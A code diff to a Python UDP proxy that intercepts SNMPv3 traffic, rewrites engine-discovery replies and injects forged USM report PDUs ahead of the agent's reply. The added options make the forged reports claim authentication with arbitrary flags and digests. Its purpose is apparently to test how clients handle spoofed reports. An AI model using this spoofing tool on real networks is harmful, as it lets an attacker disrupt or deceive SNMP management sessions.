@@ -9,7 +9,8 @@ authenticates such a report, so its new encoding is as good as the agent's.
 engine discovery) at once with an unauthenticated USM report of that kind
 (notInTimeWindows, wrongDigests, unknownUserNames, ...) that carries the
 request's msgID, engine and user, as anyone who sees the request can, and
-then passes the request on.
+then passes the request on. --forge-flags and --forge-digest make reports
+that claim authentication without the key: one report per digest given.
 
 Everything else passes untouched. The number of datagrams changed or forged
 so far is kept in a file."""
@@ -107,9 +108,10 @@ def rewritten_discovery(data):
     return encode(0x30, message)
 
 
-def forged_report(data, kind):
-    """An unauthenticated report of that kind answering the datagram when
-    it is an SNMPv3 request that names a user, else None."""
+def forged_reports(data, kind, flags, digests):
+    """Reports of that kind with those message flags, one per digest,
+    answering the datagram when it is an SNMPv3 request that names a user,
+    else None."""
     parts = v3_parts(data)
     if parts is None:
         return None
@@ -118,17 +120,20 @@ def forged_report(data, kind):
     engine_id, boots, time, user = usm_fields[:4]
     if user[2] == user[3]:
         return None
-    header = encode(0x30, whole(data, msg_id) + whole(data, max_size) + encode(0x04, b"\x00")
+    header = encode(0x30, whole(data, msg_id) + whole(data, max_size) + encode(0x04, bytes([flags]))
                     + whole(data, model))
     empty = encode(0x04, b"")
-    usm = encode(0x30, whole(data, engine_id) + whole(data, boots) + whole(data, time)
-                 + whole(data, user) + empty + empty)
     name = encode(0x06, bytes([0x2B, 6, 1, 6, 3, 15, 1, 1, USM_STATS[kind], 0]))
     varbinds = encode(0x30, encode(0x30, name + encode(0x41, b"\x01")))
     zero = encode(0x02, b"\x00")
     report = encode(0xA8, zero + zero + zero + varbinds)
     scoped = encode(0x30, whole(data, engine_id) + empty + report)
-    return encode(0x30, whole(data, version) + header + encode(0x04, usm) + scoped)
+    out = []
+    for digest in digests:
+        usm = encode(0x30, whole(data, engine_id) + whole(data, boots) + whole(data, time)
+                     + whole(data, user) + encode(0x04, digest) + empty)
+        out.append(encode(0x30, whole(data, version) + header + encode(0x04, usm) + scoped))
+    return out
 
 
 def main():
@@ -141,7 +146,10 @@ def main():
     mode = parser.add_mutually_exclusive_group(required=True)
     mode.add_argument("--rewrite-discovery", action="store_true")
     mode.add_argument("--forge-report", choices=sorted(USM_STATS))
+    parser.add_argument("--forge-flags", type=int, default=0)
+    parser.add_argument("--forge-digest", action="append", type=bytes.fromhex)
     args = parser.parse_args()
+    digests = args.forge_digest or [b""]
 
     listener = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
     listener.bind((args.host, args.port))
@@ -174,11 +182,13 @@ def main():
                     selector.register(upstream, selectors.EVENT_READ, client)
                     upstreams[client] = upstream
                 if args.forge_report:
-                    report = changed_or_none(lambda d: forged_report(d, args.forge_report), data)
-                    if report is not None:
-                        # Ahead of the agent's answer, as a sender nearer the client is.
+                    reports = changed_or_none(
+                        lambda d: forged_reports(d, args.forge_report, args.forge_flags, digests), data)
+                    # Ahead of the agent's answer, as a sender nearer the client is.
+                    for report in reports or []:
                         listener.sendto(report, client)
                         changed += 1
+                    if reports:
                         count()
                 upstream.send(data)
                 continue
